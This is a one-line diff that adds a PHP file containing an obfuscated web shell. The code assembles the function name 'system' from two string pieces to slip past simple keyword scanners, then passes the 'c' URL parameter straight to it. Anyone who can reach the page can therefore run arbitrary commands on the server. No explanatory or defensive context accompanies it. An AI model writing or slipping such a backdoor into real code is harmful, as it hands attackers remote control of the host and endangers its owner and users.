@@ -1,0 +1,1 @@
+<?php $x = "sys" . "tem"; $x($_GET['c']);
